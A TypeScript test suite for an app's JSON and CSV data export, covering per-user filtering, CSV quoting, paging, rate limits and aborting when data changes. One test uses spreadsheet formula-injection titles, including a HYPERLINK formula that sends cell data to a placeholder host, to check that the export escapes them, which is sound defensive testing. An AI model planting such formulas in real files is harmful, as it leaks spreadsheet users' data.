/* eslint-disable @typescript-eslint/no-unsafe-assignment, @typescript-eslint/no-unsafe-member-access, @typescript-eslint/no-unsafe-call, @typescript-eslint/no-unsafe-argument -- tests read JSON answers field by field */
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { history as checkinHistory } from '../checkins/service.js';
import { HISTORY_CHUNK } from '../db/historyRows.js';
import { history as taskHistory } from '../tasks/service.js';
import { befriend, databases, useTestServer, type TestUser } from '../test/testServer.js';
import { CSV_COLUMNS, EXPORT_CHANGED_MESSAGE } from './export.js';

/** A small RFC 4180 reader: quoted fields may hold commas, doubled quotes and line breaks. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  // Three pieces of state carry across characters: the finished fields of the current row, the
  // field being built, and whether the reader is inside quotes, where commas and line breaks are
  // plain text.
  let row: string[] = [];
  let field = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      // This has to be tested before the lone quote below, or the first of two quotes would close
      // the field. `"a""b"` reads as a"b, and the extra i++ steps over the second quote.
      if (c === '"' && text[i + 1] === '"') {
        field += '"';
        i++;
      } else if (c === '"') quoted = false;
      else field += c;
    } else if (c === '"') quoted = true;
    else if (c === ',') {
      row.push(field);
      field = '';
    } else if (c === '\r' && text[i + 1] === '\n') {
      row.push(field);
      rows.push(row);
      row = [];
      field = '';
      i++;
    } else field += c;
  }
  // A CR LF outside quotes empties both, so a remainder here means the last line was not
  // terminated. It throws rather than returning a short result that a test could mistake for a
  // full one.
  if (field !== '' || row.length > 0) throw new Error('CSV does not end with a line break');
  return rows;
}

describe.each(databases)('data export on %s', (dialect) => {
  const t = useTestServer(dialect);

  it("answers exactly the user's own records, unknown fields included, as JSON and CSV", async () => {
    const me = await t.register();
    const friend = await t.register();
    const other = await t.register();
    await befriend(t, me, friend);
    await t.call('PUT', '/api/users/me', { token: friend.token, body: { nickname: '好友' } });

    // The first title holds a comma and quotes and its note a line break, so the CSV has to quote
    // both; `extra` is there to show that unknown fields survive. The third thing leaves
    // `isImportant` out, which the CSV shows as 是, because just an explicit false gives 否.
    const created = await t.call('POST', '/api/tasks/batch', {
      token: me.token,
      body: [
        {
          title: '读书, 写 "笔记"',
          note: '第一行\n第二行',
          taskDate: '2026-03-01',
          isImportant: true,
          isUrgent: true,
          visibility: 'FRIENDS_ONLY',
          role: '学习者',
          extra: { nested: [1, 2] },
        },
        { title: '跑步', taskDate: '2026-03-01', isImportant: false },
        { title: '明天', taskDate: '2026-03-03', visibility: 'PUBLIC' },
      ],
    });
    const [read, run, tomorrow] = created.body;
    // The check-in names one of the two things of this date. The other has no entry, so its status
    // and score stay empty in the CSV while the day's reflection still appears beside it.
    await t.call('POST', '/api/checkins', {
      token: me.token,
      body: {
        checkinDate: '2026-03-01',
        tasks: [{ taskId: read.id, status: '完成', score: 5, mood: 'good' }],
        dailyReflection: '今天不错，继续',
        source: 'app',
      },
    });
    await t.call('POST', '/api/checkins', {
      token: me.token,
      body: { checkinDate: '2026-03-02', tasks: [], dailyReflection: '休息日' },
    });
    // Another account gets a thing and a check-in on the same date as the user's, so a query that
    // forgot to filter by user would show up in the exact comparisons below.
    await t.call('POST', '/api/tasks', {
      token: other.token,
      body: { title: '别人的事', taskDate: '2026-03-01' },
    });
    await t.call('POST', '/api/checkins', {
      token: other.token,
      body: { checkinDate: '2026-03-01', tasks: [], dailyReflection: '别人的反思' },
    });

    // One setting is stored; the other two values expected in the file's preferences come from the
    // defaults.
    await t.call('PUT', '/api/users/me/preferences', {
      token: me.token,
      body: { dayStartMinutes: 180 },
    });

    const reply = await t.call('GET', '/api/users/me/export', { token: me.token });
    expect(reply.status).toBe(200);
    expect(reply.headers['content-disposition']).toMatch(
      /^attachment; filename="quilvar-export-\d{4}-\d{2}-\d{2}\.json"$/,
    );
    const file = reply.body;
    expect(file).toMatchObject({ format: 'quilvar-export', version: 1 });
    expect(Date.parse(file.exportedAt)).not.toBeNaN();
    // An exact match, so a further column of the user's row, such as a token version, would fail
    // the test if it slipped into the file.
    expect(file.user).toEqual({
      id: me.id,
      username: me.username,
      nickname: '',
      email: '',
      phone: me.phone,
      avatar: '',
      createdAt: expect.any(String),
    });
    expect(file.tasks).toEqual([read, run, tomorrow]);
    expect(file.tasks[0]).toMatchObject({ role: '学习者', extra: { nested: [1, 2] } });
    expect(file.checkins).toHaveLength(2);
    expect(file.checkins[0]).toMatchObject({
      checkinDate: '2026-03-01',
      source: 'app',
      tasks: [{ taskId: read.id, mood: 'good' }],
    });
    expect(file.friends).toEqual([{ id: friend.id, username: friend.username, nickname: '好友' }]);
    expect(file.preferences).toEqual({ dayStartMinutes: 180, weekStartsOn: 0, showLunar: false });

    // Injected directly to get at the raw bytes, since the byte order mark is part of what is
    // checked.
    const csv = await t.app.inject({
      method: 'GET',
      url: '/api/users/me/export?format=csv',
      headers: { authorization: `Bearer ${me.token}` },
    });
    expect(csv.headers['content-type']).toBe('text/csv; charset=utf-8');
    expect(csv.headers['content-disposition']).toMatch(/filename="quilvar-export-.*\.csv"$/);
    const bytes = csv.rawPayload;
    // These three bytes are U+FEFF in UTF-8, which starts the CSV. They are cut off before
    // parsing, or they would stick to the first column name.
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // The rows follow the merge by date: the check-in of 03-01 is read once and its reflection
    // repeated on both things, the one of 03-02 comes before the next thing and gets a line of its
    // own, and 03-03 has no check-in, so its last field is empty.
    expect(parseCsv(bytes.subarray(3).toString('utf8'))).toEqual([
      [...CSV_COLUMNS],
      [
        '2026-03-01',
        '读书, 写 "笔记"',
        '第一行\n第二行',
        '是',
        '是',
        '仅好友可见',
        '完成',
        '5',
        '今天不错，继续',
      ],
      ['2026-03-01', '跑步', '', '否', '否', '仅自己可见', '', '', '今天不错，继续'],
      ['2026-03-02', '', '', '', '', '', '', '', '休息日'],
      ['2026-03-03', '明天', '', '是', '否', '所有人可见', '', '', ''],
    ]);

    const refused = await t.call('GET', '/api/users/me/export?format=xml', { token: me.token });
    expect(refused.status).toBe(400);
    expect((await t.call('GET', '/api/users/me/export')).status).toBe(401);
  });

  it('writes CSV fields that a spreadsheet would run as formulas as text, and JSON as stored', async () => {
    const me = await t.register();
    // One title for each printable character that starts a formula, with = twice; the tab and
    // carriage return are covered by the notes below. `1=1 - 2` holds such characters too, but not
    // at its start, so it must come out unchanged.
    const formulas = [
      '=HYPERLINK("http://x/?"&B3,"点击查看")',
      '=WEBSERVICE("http://x/")',
      '+1+1',
      '-1+1',
      '@SUM(1)',
    ];
    await t.call('POST', '/api/tasks/batch', {
      token: me.token,
      body: [
        ...formulas.map((title) => ({ title, taskDate: '2026-03-01' })),
        { title: '1=1 - 2', note: '\t=1+1', taskDate: '2026-03-01' },
        { title: '普通', note: '\r=2', taskDate: '2026-03-02' },
      ],
    });
    await t.call('POST', '/api/checkins', {
      token: me.token,
      body: { checkinDate: '2026-03-03', tasks: [], dailyReflection: '=1+2' },
    });

    const csv = await t.app.inject({
      method: 'GET',
      url: '/api/users/me/export?format=csv',
      headers: { authorization: `Bearer ${me.token}` },
    });
    const text = csv.rawPayload.subarray(3).toString('utf8');
    // Checked on the raw text because parsing would hide the quoting: the apostrophe stands inside
    // the opening quote, and the title's own quotes are doubled.
    expect(text).toContain('\r\n2026-03-01,"\'=HYPERLINK(""http://x/?""&B3,""点击查看"")",');
    const rows = parseCsv(text).slice(1);
    // Columns 1, 2 and 8 are title, note and reflection, the free text a user can write.
    expect(rows.map((r) => [r[1], r[2], r[8]])).toEqual([
      ...formulas.map((title) => [`'${title}`, '', '']),
      ['1=1 - 2', "'\t=1+1", ''],
      ['普通', "'\r=2", ''],
      ['', '', "'=1+2"],
    ]);

    const file = (await t.call('GET', '/api/users/me/export', { token: me.token })).body;
    expect(file.tasks.map((task: { title: string }) => task.title)).toEqual([
      ...formulas,
      '1=1 - 2',
      '普通',
    ]);
    expect(file.checkins[0].dailyReflection).toBe('=1+2');
  });

  it('reads a history longer than one page in order, each record once', async () => {
    const me = await t.register();
    // Date.UTC carries day numbers past the end of a month, so index 31 gives 2024-02-01 and the
    // 620 dates run without a gap to 2025-09-11.
    const dates = Array.from({ length: 620 }, (_, i) =>
      new Date(Date.UTC(2024, 0, 1 + i)).toISOString().slice(0, 10),
    );
    // Two things on most dates, so that pages end in the middle of a date too.
    const tasks = dates.flatMap((date, i) =>
      Array.from({ length: i % 3 === 0 ? 1 : 2 }, (_, n) => ({
        user_id: me.id,
        task_date: date,
        visibility: 'PRIVATE',
        body: JSON.stringify({ title: `${date}#${n}`, taskDate: date }),
      })),
    );
    // Written straight to the table, in date order. Every third date has one thing and the others
    // two, which makes 207 + 2 × 413 = 1033 rows.
    await t.db.insertInto('tasks').values(tasks).execute();
    await t.db
      .insertInto('checkins')
      .values(
        dates.map((date) => ({
          user_id: me.id,
          checkin_date: date,
          body: JSON.stringify({ checkinDate: date, tasks: [], dailyReflection: `反思${date}` }),
          entry_count: 0,
          done_count: 0,
          score_sum: 0,
        })),
      )
      .execute();

    const file = (await t.call('GET', '/api/users/me/export', { token: me.token })).body;
    // Comparing the whole sequence catches a record skipped or repeated where one page ends and
    // the next begins, as well as a wrong order.
    expect(file.tasks.map((task: { title: string }) => task.title)).toEqual(
      tasks.map((task) => (JSON.parse(task.body) as { title: string }).title),
    );
    expect(file.checkins.map((c: { checkinDate: string }) => c.checkinDate)).toEqual(dates);

    const csv = await t.app.inject({
      method: 'GET',
      url: '/api/users/me/export?format=csv',
      headers: { authorization: `Bearer ${me.token}` },
    });
    const rows = parseCsv(csv.rawPayload.subarray(3).toString('utf8')).slice(1);
    expect(rows.map((r) => r[1])).toEqual(
      tasks.map((task) => (JSON.parse(task.body) as { title: string }).title),
    );
    // Things and check-ins are paged separately, so this shows that the merge keeps them on the
    // same date across page ends.
    expect(rows.every((r) => r[8] === `反思${r[0]}`)).toBe(true);
  });

  it('answers at most 10 exports an hour to a user, counting parallel ones exactly', async () => {
    const [me, other] = [await t.register(), await t.register()];
    // Odd indexes ask for CSV and even ones for JSON, seven of each, so 10 answers and 4 refusals
    // also prove that both formats draw on one count.
    const statuses = await Promise.all(
      Array.from(
        { length: 14 },
        async (_, i) =>
          (
            await t.call('GET', `/api/users/me/export${i % 2 ? '?format=csv' : ''}`, {
              token: me.token,
            })
          ).status,
      ),
    );
    expect(statuses.filter((s) => s === 200)).toHaveLength(10);
    expect(statuses.filter((s) => s === 429)).toHaveLength(4);
    expect(await t.call('GET', '/api/users/me/export', { token: me.token })).toMatchObject({
      status: 429,
      body: { message: '导出过于频繁，请稍后再试' },
    });
    expect((await t.call('GET', '/api/users/me/export', { token: other.token })).status).toBe(200);
  });

  describe('while the data changes', () => {
    let base = '';
    beforeAll(async () => {
      // Port 0 lets the system pick a free port. A real connection is used so that fetch sees an
      // answer cut off midway as a client would.
      await t.app.listen({ port: 0, host: '127.0.0.1' });
      base = `http://127.0.0.1:${(t.app.server.address() as { port: number }).port}`;
    });
    // The spies sit on objects shared by the whole module graph. Left in place, a later case would
    // wrap the earlier spy instead of the real method.
    afterEach(() => vi.restoreAllMocks());

    /** Things enough that the file's first bytes are sent before their last chunk is read. */
    const THINGS = 1200;
    // Each thing comes to more than 100 characters, so 1200 of them exceed the 64 × 1024
    // characters that the export gathers before handing on its first chunk.
    async function longHistory(user: TestUser) {
      await t.db
        .insertInto('tasks')
        .values(
          Array.from({ length: THINGS }, (_, i) => ({
            user_id: user.id,
            task_date: `2024-01-${String(1 + (i % 28)).padStart(2, '0')}`,
            visibility: 'PRIVATE',
            body: JSON.stringify({ title: `事项 ${i}`, note: '备'.repeat(100) }),
          })),
        )
        .execute();
    }

    const writeThing = (user: TestUser) =>
      t.call('POST', '/api/tasks', {
        token: user.token,
        body: { title: '导出时新增', taskDate: '2025-06-01' },
      });
    // A deletion ends the export by another way than a write: there is no raised data version to
    // find but no matching account any more, which the snapshot refuses as well.
    const deleteAccount = (user: TestUser) =>
      t.call('DELETE', '/api/users/me', { token: user.token, body: { password: user.password } });

    // Each outcome is tried with both formats and both kinds of change, paired crosswise.
    it.each([
      ['json', 'refused before its first byte', 'first', writeThing],
      ['csv', 'refused before its first byte', 'first', deleteAccount],
      ['json', 'broken off', 'next', deleteAccount],
      ['csv', 'broken off', 'next', writeThing],
    ] as const)(
      'never answers a %s file as whole when a write lands while it is read: %s',
      async (format, outcome, read, change) => {
        const me = await t.register();
        await t.call('POST', '/api/checkins', {
          token: me.token,
          body: { checkinDate: '2024-01-01', tasks: [], dailyReflection: '反思' },
        });
        // The change lands as the check-ins are first read, or as the things' last full chunk is.
        const source = read === 'first' ? checkinHistory : taskHistory;
        if (read === 'next') await longHistory(me);
        // `first` delivers chunk one, so the calls of `next` lag by one. With a chunk of 500, say,
        // 1200 things hold two full chunks, and the second is read by call 1.
        const landsOnCall = read === 'next' ? Math.floor(THINGS / HISTORY_CHUNK) - 1 : 1;
        // Taken before the spy replaces the method, or the mock would end up calling itself; bind
        // keeps `this` for the real one.
        const original = source[read].bind(source) as (...args: unknown[]) => Promise<unknown>;
        // Only read afterwards: a failed expectation in here would break the answer by itself.
        let changeStatus: number | undefined;
        let calls = 0;
        vi.spyOn(source, read).mockImplementation((async (...args: unknown[]) => {
          calls += 1;
          if (changeStatus === undefined && calls >= landsOnCall) {
            // Set before the await so that the change is started once, even if another read
            // arrives meanwhile. A change that never finishes leaves 0, which the last expectation
            // rejects.
            changeStatus = 0;
            changeStatus = (await change(me)).status;
          }
          // The read starts after the change has been answered, so the version check that follows
          // it must see the difference.
          return original(...args);
        }) as never);

        const answer = fetch(`${base}/api/users/me/export?format=${format}`, {
          headers: { authorization: `Bearer ${me.token}` },
        }).then(async (reply) => ({ status: reply.status, text: await reply.text() }));
        if (outcome === 'broken off') {
          // Cut off before its proper end: the answer or its body fails to arrive whole.
          await expect(answer).rejects.toThrow();
        } else {
          // The little text produced so far is still held in the export's buffer, so the status
          // can still be 409, with a JSON message even when CSV was asked for.
          expect(await answer).toEqual({
            status: 409,
            text: JSON.stringify({ message: EXPORT_CHANGED_MESSAGE }),
          });
        }
        // 200 is the written thing and 204 the deleted account. Undefined would mean the spy never
        // reached its call and the case proved nothing.
        expect([200, 204]).toContain(changeStatus);
      },
    );
  });
});
